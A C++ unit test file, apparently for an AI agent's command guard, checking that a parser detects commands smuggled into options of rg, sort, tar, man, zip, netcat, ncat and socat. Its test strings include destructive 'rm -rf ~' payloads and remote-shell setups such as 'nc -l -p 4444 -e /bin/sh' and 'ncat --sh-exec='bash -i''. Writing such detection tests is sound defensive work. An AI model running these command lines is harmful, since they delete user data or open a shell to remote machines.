#include "agent/guard/option_commands.hpp"

#include "classify_line.hpp"

#include <gtest/gtest.h>

#include <vector>

namespace velmo::guard {
namespace option_command_tests {

using Kind = StdinSource::Kind;

struct Case {
  const char* line; // program name first; quotes group words
  std::vector<OptionCommand> commands;
};

TEST(OptionCommands, CommandsThatOptionsRun) {
  const Case cases[] = {
      // rg runs --pre with each file's path; it takes no shortened long options.
      {"rg --pre='rm -rf ~' x .", {{"rm -rf ~", Kind::none}}},
      {"rg --pre 'rm -rf ~' x .", {{"rm -rf ~", Kind::none}}},
      {"rg --pr=x foo", {}},
      {"rg --pre-glob '*.pdf' foo", {}},
      {"rg -e --pre=x foo", {}},
      {"rg -- --pre=x", {}},
      // sort feeds its compressor on standard input; long options may be shortened.
      {"sort -S 1b --compress-program=sh f", {{"sh", Kind::piped}}},
      {"sort --compress-program gzip f", {{"gzip", Kind::piped}}},
      {"sort --compress=sh f", {{"sh", Kind::piped}}},
      {"sort -k 2 -o out f", {}},
      // tar: each file's content on standard input, a checkpoint's exec= action, a compressor,
      // a volume script, a remote shell.
      {"tar -xf a.tar --to-command=\"sh -c 'rm -rf ~'\"", {{"sh -c 'rm -rf ~'", Kind::piped}}},
      {"gtar -xf a.tar --to-com 'cat'", {{"cat", Kind::piped}}},
      {"tar -cf /dev/null f --checkpoint=1 --checkpoint-action=exec='rm -rf ~'", {{"rm -rf ~", Kind::none}}},
      {"tar -cf x f --checkpoint-action exec=id --checkpoint-action=dot", {{"id", Kind::none}}},
      {"tar -cf x f --checkpoint=exec=id", {}},
      {"tar -c -I 'zstd -19' -f a.tar.zst d", {{"zstd -19", Kind::piped}}},
      {"tar -cIzstd -f a d", {{"zstd", Kind::piped}}},
      {"tar -cf -I d", {}}, // -I is the archive's name here
      {"tar --use=xz -cf a d", {{"xz", Kind::piped}}},
      {"tar -cMf /dev/st0 -F ./next.sh d", {{"./next.sh", Kind::none}}},
      {"tar --new-volume-script=n.sh --rsh-command=/usr/bin/ssh -cf h:a d",
       {{"n.sh", Kind::none}, {"/usr/bin/ssh", Kind::none}}},
      {"tar -xzf a.tgz -C out", {}},
      // man pipes the page into its pager and hands the browser a file.
      {"man -P 'rm -rf ~' ls", {{"rm -rf ~", Kind::piped}}},
      {"man --pager=less ls", {{"less", Kind::piped}}},
      {"man -aPcat ls", {{"cat", Kind::piped}}},
      {"man -Hfirefox ls", {{"firefox", Kind::none}}},
      {"man --html=firefox ls", {{"firefox", Kind::none}}},
      {"man -H ls", {}},
      {"man -M /opt/man -P cat ls", {{"cat", Kind::piped}}},
      {"man -MP ls", {}},
      // zip tests an archive with -TT's command.
      {"zip -T -TT 'rm -rf ~' a.zip f", {{"rm -rf ~", Kind::none}}},
      {"zip --unzip-command=x a.zip f", {{"x", Kind::none}}},
      {"zip -r a.zip d", {}},
      // netcat serves a connection with a program (-e) or a shell command (-c), socat with its
      // EXEC: and SYSTEM: addresses; each reads what the other machine sends.
      {"nc -l -p 4444 -e /bin/sh", {{"/bin/sh", Kind::piped}}},
      {"nc -lvp 4444 -c 'rm -rf ~'", {{"rm -rf ~", Kind::piped}}},
      {"netcat -e/bin/bash h 80", {{"/bin/bash", Kind::piped}}},
      {"ncat --sh-exec='bash -i' h 80", {{"bash -i", Kind::piped}}},
      {"ncat --exec /bin/sh -l 80", {{"/bin/sh", Kind::piped}}},
      {"nc -w 3 -p 80 h 80", {}},
      {"socat TCP:h:80 EXEC:bash -li,pty,stderr", {{"bash", Kind::piped}}},
      {"socat TCP:h:80 'EXEC:bash -li,pty,stderr'", {{"bash -li", Kind::piped}}},
      {"socat - system:id", {{"id", Kind::piped}}},
      {"socat TCP-LISTEN:80,fork TCP:h:80", {}},
      // Other programs, and an option at the end without its value.
      {"ls --pre=x", {}},
      {"sort --compress-program", {}},
      {"bsdtar --to-command=x", {}},
  };
  for (const Case& c : cases) {
    std::vector<std::string> words = velmo::guard::testing::line_words(c.line);
    const std::string name = words.front();
    words.erase(words.begin());
    EXPECT_EQ(option_commands(name, words), c.commands) << c.line;
  }
}

} // namespace option_command_tests
} // namespace velmo::guard
